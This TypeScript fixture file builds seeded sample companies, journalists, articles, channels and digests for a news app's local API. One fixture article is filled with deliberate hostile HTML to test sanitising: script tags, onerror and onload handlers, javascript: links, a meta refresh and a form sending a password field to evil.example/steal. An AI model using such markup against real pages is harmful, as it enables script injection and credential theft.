// Deterministic sample data for the local API, built from the same factories as the unit tests.
import type { Company } from '../src/model/company';
import type { Content } from '../src/model/content';
import type { NotificationRecord } from '../src/model/notification';
import type { LinkedCompany } from '../src/model/relationships';
import type { ReferenceDataPayload } from '../src/referenceData/types';
import { type JournalistFixture, makeCompany, makeContent, makeJournalist } from '../src/testing/factories';

import { API_HOST_NAME, RAVELTON_WEB_HOST } from '../src/config';

import { buildSampleNotifications } from './sampleNotifications';
import { buildSampleTaxonomies } from './sampleTaxonomies';

export interface SampleData {
  articles: Content[];
  companies: Company[];
  journalists: JournalistFixture[];
  /** Reference data by taxonomy suffix ("locations", "journalists", ...). */
  referenceData: Record<string, ReferenceDataPayload>;
  /** Ids of the saved articles, most recently saved first. */
  savedArticleIds: string[];
  /** Companies on the user's watchlist. */
  watchlistCompanyIds: number[];
  /**
   * Article ids of a fixture channel's feed, in feed order, by channel id. A stored channel's feed
   * holds what its filter selects; any other channel gets a share of all.
   */
  channelArticleIds: Record<string, string[]>;
  /** Article ids of a digest, in order, by digest id. */
  digestArticleIds: Record<string, string[]>;
  /** The user's alerts, in the order the notifications endpoint pages them. */
  notifications: NotificationRecord[];
}

/** Custom channel whose feed holds 79 articles: pages of 20, 20, 20 and 19. */
export const CHANNEL_OF_79 = '7901';
/** Custom channel whose second page repeats articles of its first. */
export const CHANNEL_WITH_REPEATS = '7902';
/** Custom channel without articles. */
export const EMPTY_CHANNEL_ID = '7903';

/** Digest of 32 articles: pages of 20 and 12. */
export const TWO_PAGE_DIGEST_ID = '3004';
/** Digest without articles. */
export const EMPTY_DIGEST_ID = '3003';

/** An article whose body holds a link for every rule of the article link routing. */
export const LINKS_ARTICLE_ID = '100901';
/** An article whose body and table carry scripts, event handlers and other hostile markup. */
export const HOSTILE_ARTICLE_ID = '100902';
/** An article with search highlights stored on it, as a search result leaves it. */
export const HIGHLIGHTED_ARTICLE_ID = '100903';

/** Small seeded generator (mulberry32) so every start gives the same data. */
function random(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

const COMPANY_NAMES = [
  'Northwind Holdings', 'Acme Industrial', 'Bluefin Capital', 'Cobalt Energy', 'Delta Pharma',
  'Evergreen Foods', 'Falcon Aerospace', 'Granite Bank', 'Harbor Logistics', 'Ionic Semiconductors',
  'Juniper Telecom', 'Kestrel Mining', 'Lumen Media', 'Meridian Insurance', 'Nimbus Software',
  'Orchid Retail', 'Pioneer Chemicals', 'Quartz Partners', 'Redwood Advisory', 'Summit Legal LLP',
  'Titan Motors', 'Umbra Security', 'Vertex Healthcare', 'Willow Real Estate', 'Xenon Biotech',
  'Yarrow Agriculture', 'Zephyr Airlines', 'Atlas Shipping', 'Beacon Utilities', 'Crescent Hotels',
];
const INDUSTRIES = ['Technology', 'Healthcare', 'Financials', 'Energy', 'Industrials', 'Consumer-Retail', 'Media'];
const COUNTRIES = ['United States', 'United Kingdom', 'Germany', 'France', 'Canada', 'Japan'];
const JOURNALIST_NAMES = [
  'Ada Whitcombe', 'Bruno Castell', 'Celia Marsh', 'Dmitri Okafor', 'Elena Varga', 'Felix Brandt',
  'Grace Lindqvist', 'Hiro Tanaka', 'Imogen Reyes', 'Jonas Albrecht', 'Kara Osei', 'Luis Romero',
];
const TOPICS = [
  'agrees to acquire', 'files for IPO with', 'explores sale of unit to', 'wins bid against',
  'reports record quarter ahead of', 'faces antitrust review over deal with', 'raises fresh capital from',
  'weighs merger with',
];

/** Advisor companies carry these advisor-role ids. */
const ADVISOR_ROLES = [1, 2, 3, 4];

function companyAt(companies: Company[], index: number): Company {
  return companies[index % companies.length] as Company;
}

function relationships(companies: Company[], next: () => number, size: number): LinkedCompany[][] {
  const advisorPool = companies.slice(17, 21);
  const roles = [2, 3, 1, 5, 4, 6, 7];
  const group: LinkedCompany[] = [];
  for (let i = 0; i < size; i += 1) {
    const company = companyAt(companies, Math.floor(next() * 17));
    if (group.some((linked) => linked.id === company.id)) continue;
    const advisorCount = Math.floor(next() * 3);
    group.push({
      id: company.id,
      displayName: company.displayName,
      roleId: roles[i % roles.length] as number,
      advisors: Array.from({ length: advisorCount }, (_, a) => {
        const advisor = advisorPool[(i + a) % advisorPool.length] as Company;
        return {
          advisorEntityId: advisor.id,
          advisorName: advisor.displayName,
          advisorRoleId: ADVISOR_ROLES[(i + a) % ADVISOR_ROLES.length] as number,
        };
      }),
    });
  }
  return [group];
}

function body(article: number, companies: Company[], linked: Company[], withTable: boolean): string {
  const first = linked[0] ?? companyAt(companies, 0);
  const paragraphs = [
    `<p><strong>${first.displayName}</strong> is in talks that people familiar with the matter describe as advanced, according to sources.</p>`,
    `<p>The discussions follow a strategic review announced earlier this year. Read the <a href="https://www.ravelton.example/content/${100000 + ((article + 7) % 200) + 1}">related analysis</a> and the company profile of <a href="/company/${first.id}">${first.displayName}</a>.</p>`,
    '<p>Analysts said the terms could change &amp; that regulators may take a close look at the combined market share. &ldquo;It is early days,&rdquo; one adviser said.</p>',
    `<p>More background is available in the <a href="https://example.org/report-${article}.pdf">public filing</a>.</p>`,
  ];
  if (withTable) {
    paragraphs.splice(
      3,
      0,
      '<table><thead><tr><th>Metric</th><th>FY2025</th><th>FY2026</th></tr></thead><tbody>' +
        '<tr><td>Revenue (m)</td><td>1,204</td><td>1,387</td></tr>' +
        '<tr><td>EBITDA (m)</td><td>311</td><td>356</td></tr>' +
        '<tr><td>Net debt (m)</td><td>820</td><td>745</td></tr></tbody></table>',
    );
  }
  return paragraphs.join('');
}

const RAVELTON_ORIGIN = `https://${RAVELTON_WEB_HOST}/`;
const API_WEB_ORIGIN = `https://${API_HOST_NAME}/`;

/** Articles for the article screen's own checks; dated before the 200 generated ones, so they end every feed. */
function articleScreenSamples(): Content[] {
  const links = [
    [`${RAVELTON_ORIGIN}content/100010?utm_source=mail`, 'second-brand article'],
    [`${API_WEB_ORIGIN}content/100011`, 'first-brand article'],
    [`${API_WEB_ORIGIN}intelligence/list?selectedContentId=100012&tab=news`, 'selected article'],
    [`${API_WEB_ORIGIN}company/1003`, 'first-brand company'],
    [`${RAVELTON_ORIGIN}company/1004?tab=news`, 'second-brand company'],
    ['mailto:desk@brackenlight.example?subject=Tip', 'news desk'],
    ['https://example.org/filing-2026.pdf', 'outside filing'],
    [`http://${RAVELTON_WEB_HOST}/content/100013`, 'plain-http article'],
    [`${RAVELTON_ORIGIN}content/100014/comments`, 'article comments page'],
    ['about:blank', 'blank link'],
    ['javascript:alert(1)', 'script link'],
  ];
  const linkList = links.map(([href, label]) => `<li><a href="${href}">${label}</a></li>`).join('');
  return [
    makeContent({
      id: LINKS_ARTICLE_ID,
      publishDate: '2026-11-20T10:30:00Z',
      headline: 'Where the links of an article lead',
      body:
        `<p>Every kind of link an article may carry:</p><ul>${linkList}</ul>` +
        `<table><thead><tr><th>Link</th><th>Kind</th></tr></thead><tbody>` +
        `<tr><td><a href="${RAVELTON_ORIGIN}content/100015">table article</a></td><td>article</td></tr>` +
        `<tr><td><a href="https://example.org/table-source">table source</a></td><td>outside</td></tr></tbody></table>`,
      journalistId: [500, 503, 506],
    }),
    makeContent({
      id: HOSTILE_ARTICLE_ID,
      publishDate: '2026-11-20T09:00:00Z',
      headline: 'Hostile markup <img src="x" onerror="console.log(\'HOSTILE headline\')"> in an article',
      body:
        '<p>Paragraph before the script.</p>' +
        '<script>console.log("HOSTILE body script"); alert("body script");</script>' +
        '<p><img src="https://invalid.example/missing.png" onerror="console.log(\'HOSTILE onerror\'); alert(\'onerror\')"></p>' +
        '<p><a href="javascript:console.log(\'HOSTILE link\')">A javascript link</a></p>' +
        '<table onmouseover="console.log(\'HOSTILE table handler\')"><tr><th>Figure</th></tr>' +
        '<tr><td>Hostile cell<script>console.log("HOSTILE table script"); alert("table script");</script>' +
        '<img src="x" onerror="console.log(\'HOSTILE table onerror\'); alert(\'table onerror\')"></td></tr>' +
        '<tr><td><iframe srcdoc="<script>console.log(\'HOSTILE frame\')</script>"></iframe>' +
        '<form action="https://evil.example/steal"><input name="password"></form>Last cell</td></tr></table>' +
        '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
        '<svg onload="console.log(\'HOSTILE svg\')"></svg><iframe src="javascript:console.log(\'HOSTILE iframe\')"></iframe>' +
        '<p>Paragraph after the hostile markup.</p>',
    }),
    makeContent({
      id: HIGHLIGHTED_ARTICLE_ID,
      publishDate: '2026-11-20T08:00:00Z',
      headline: 'Northwind Holdings explores sale of its logistics unit',
      body: '<p>Northwind Holdings is weighing a sale of its logistics unit, people familiar with the matter said.</p>',
      textHighlights: {
        headline: ['<mark>Northwind</mark> Holdings explores sale of its logistics unit'],
        body: ['<mark>Northwind</mark> Holdings is weighing a sale of its logistics unit'],
      },
    }),
  ];
}

export function buildSampleData(): SampleData {
  const next = random(20270101);

  const companies = COMPANY_NAMES.map((displayName, index) =>
    makeCompany({
      id: 1000 + index,
      displayName,
      industry: INDUSTRIES[index % INDUSTRIES.length] as string,
      country: COUNTRIES[index % COUNTRIES.length] as string,
      linkedIntelCount: 5 + ((index * 37) % 300),
      logoUrl: '',
    }),
  );

  const journalists = JOURNALIST_NAMES.map((name, index) =>
    makeJournalist({
      id: 500 + index,
      name,
      email: `${name.split(' ')[0]?.toLowerCase()}@${index % 3 === 2 ? 'ravelton' : 'brackenlight'}.example`,
      mainBrand: index % 3 === 2 ? 'Ravelton' : 'Brackenlight',
    }),
  );

  const start = Date.UTC(2026, 11, 31, 18, 0, 0);
  const articles = Array.from({ length: 200 }, (_, index) => {
    const number = index + 1;
    const id = String(100000 + number);
    const ravelton = number % 3 === 0;
    const proprietary = number % 4 !== 0;
    const size = number === 1 ? 9 : 1 + Math.floor(next() * 4);
    const hierarchy = relationships(companies, next, size);
    const linked = (hierarchy[0] ?? []).map((company) => companies.find((c) => c.id === company.id) as Company);
    const subject = linked[0] ?? companyAt(companies, index);
    const other = companyAt(companies, index + 5);
    const journalist = journalists[(index * 5) % journalists.length] as JournalistFixture;
    const second = journalists[(index * 5 + 3) % journalists.length] as JournalistFixture;
    return makeContent({
      id,
      publishDate: new Date(start - index * 3 * 60 * 60 * 1000).toISOString(),
      headline: `${subject.displayName} ${TOPICS[index % TOPICS.length]} ${other.displayName}`,
      body: body(number, companies, linked, number === 3 || number % 50 === 0),
      preview: `<p>${subject.displayName} is in talks that people familiar with the matter describe as advanced.</p>`,
      source: ravelton ? 'TallyCreekNews' : proprietary ? 'Brackenlight' : 'Wire Service',
      brands: ravelton ? ['Ravelton'] : ['Brackenlight'],
      journalistId: proprietary ? (number % 5 === 0 ? [journalist.id, second.id] : [journalist.id]) : [],
      isProprietary: proprietary,
      metadata: { hasData: true, relationshipHierarchy: hierarchy },
      linkedCompanyIds: linked.map((company) => String(company.id)),
    });
  });

  // Each company's article count is the number of articles that name it.
  const counted = companies.map((company) => ({
    ...company,
    linkedIntelCount: articles.filter((article) => article.linkedCompanyIds?.includes(String(company.id))).length,
  }));

  const ids = articles.map((article) => article.id);
  const repeated = [...ids.slice(0, 20), ...ids.slice(15, 20), ...ids.slice(20, 35), ids[0] as string];

  return {
    articles: [...articles, ...articleScreenSamples()],
    companies: counted,
    journalists,
    referenceData: buildSampleTaxonomies(journalists),
    savedArticleIds: [ids[4], ids[0], ids[17], ids[42]] as string[],
    watchlistCompanyIds: [1000, 1003, 1007],
    channelArticleIds: {
      [CHANNEL_OF_79]: ids.slice(0, 79),
      [CHANNEL_WITH_REPEATS]: repeated,
      [EMPTY_CHANNEL_ID]: [],
    },
    digestArticleIds: {
      '3001': ids.slice(0, 12),
      '3002': ids.filter((_, index) => index % 2 === 1).slice(0, 45),
      [TWO_PAGE_DIGEST_ID]: ids.slice(40, 72),
      [EMPTY_DIGEST_ID]: [],
    },
    notifications: buildSampleNotifications(articles),
  };
}
